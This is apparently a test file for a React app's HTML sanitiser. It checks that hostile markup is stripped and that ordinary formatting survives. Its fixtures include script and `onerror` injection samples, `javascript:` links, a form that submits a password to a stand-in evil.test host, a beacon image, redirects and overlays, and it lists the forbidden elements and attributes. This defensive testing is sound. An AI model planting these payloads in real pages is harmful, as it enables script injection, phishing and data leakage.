/*
 * Runs service HTML through the sanitising policy and looks at what comes out, both as the node
 * tree of `parseHtml` and as the DOM that React draws from `renderHtml`. The hostile samples are
 * judged by one shared list of forbidden elements and attributes, whatever each sample attempts.
 * The remaining tests guard the other side: ordinary formatting has to survive, and text inside
 * removed elements has to stay readable.
 */
import { render } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import { htmlText, parseHtml, renderHtml } from "./html";

// Content that tried to navigate the app, restyle or cover it, submit forms or beacon elsewhere.
const hostile: [string, string][] = [
  [
    "image map",
    '<img src="https://x.test/p.png" usemap="#m"><map name="m"><area href="https://evil.test" shape="default"></map>',
  ],
  [
    "GET form",
    '<form action="https://evil.test" method="get"><input name="password" value="p"><button>Go</button></form>',
  ],
  ["POST form", '<form method="post" action="/x"><input type="submit"></form>'],
  ["style element", "<style>body{display:none}</style><p>text</p>"],
  ["fixed overlay", '<div style="position:fixed;inset:0;background:url(https://beacon.test/b)">Tap</div>'],
  ["base", '<base href="https://evil.test/">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ["svg link", '<svg><a href="https://evil.test"><text>x</text></a></svg>'],
  ["formaction", '<button formaction="https://evil.test">x</button>'],
  ["frame", '<iframe src="https://evil.test"></iframe>'],
  ["script and handler", '<img src="x" onerror="alert(1)"><script>alert(2)</script>'],
  ["javascript link", '<a href="javascript:alert(1)">x</a>'],
  ["link element", '<link rel="stylesheet" href="https://evil.test/s.css">'],
  ["object", '<object data="https://evil.test/x.swf"></object>'],
  ["class and id", '<p class="screen" id="root" name="x">t</p>'],
];

/**
 * Plain `a` is not listed, only `a[href]`: what must not appear is a link that navigates.
 */
const forbidden =
  "form, input, button, style, map, area, base, meta, link, iframe, object, svg, math, script, a[href]";

describe("the service HTML policy", () => {
  it.each(hostile)("%s: nothing that can run, restyle, submit or navigate is drawn", (_name, html) => {
    const { container } = render(<div>{renderHtml(html)}</div>);
    expect(container.querySelectorAll(forbidden)).toHaveLength(0);
    for (const element of Array.from(container.querySelectorAll("*"))) {
      const names = element.getAttributeNames();
      // `on` and `xlink` match as prefixes, so `onerror` and `onclick` are both caught, while the
      // names ending in `$` must match whole.
      expect(
        names.filter((name) => /^(on|style$|class$|id$|name$|action$|formaction$|xlink)/.test(name)),
      ).toEqual([]);
      expect(element.getAttribute("src") ?? "").not.toMatch(/^javascript:/i);
    }
  });

  it("keeps formatting, lists, tables, pictures and link texts", () => {
    const nodes = parseHtml(
      '<h2>Title</h2><p>A <b>bold</b> &amp; <a href="https://kavra.test/x" onclick="x()">link</a></p><ul><li>One</li></ul><table><tr><td colspan="2">c</td></tr></table><img src="https://kavra.test/p.png" alt="p">',
    );
    // The paragraph is node 1, after the heading. Its children are "A ", the `b` element, " & "
    // and then the link, hence index 3.
    const link = nodes[1]?.kind === "element" ? nodes[1].children[3] : undefined;
    // The tree keeps `href` for a view that handles links itself, while `onclick` is gone.
    expect(link).toEqual({
      kind: "element",
      name: "a",
      attribs: { href: "https://kavra.test/x" },
      children: [{ kind: "text", text: "link" }],
    });
    // No replace callback is given, so the link is drawn as a `span` and just its text can be
    // checked.
    const { container } = render(
      <div>
        {renderHtml(
          "<p>A <b>bold</b> <a href='https://kavra.test'>link</a></p><img src='https://kavra.test/p.png' alt='p'><table><tr><td colspan='2'>c</td></tr></table>",
        )}
      </div>,
    );
    expect(container.querySelector("b")?.textContent).toBe("bold");
    expect(container.textContent).toContain("link");
    expect(container.querySelector("img")?.getAttribute("alt")).toBe("p");
    expect(container.querySelector("td")?.getAttribute("colspan")).toBe("2");
  });

  it("reads the text of forbidden elements as text, and drops scripts and styles with their contents", () => {
    // The form's own text "Name" outlives its element, while "p{}" and "x" vanish with theirs,
    // leaving "Name" and "ok" joined.
    expect(htmlText(parseHtml("<form>Name<input></form><style>p{}</style><script>x</script>ok"))).toBe(
      "Nameok",
    );
  });
});
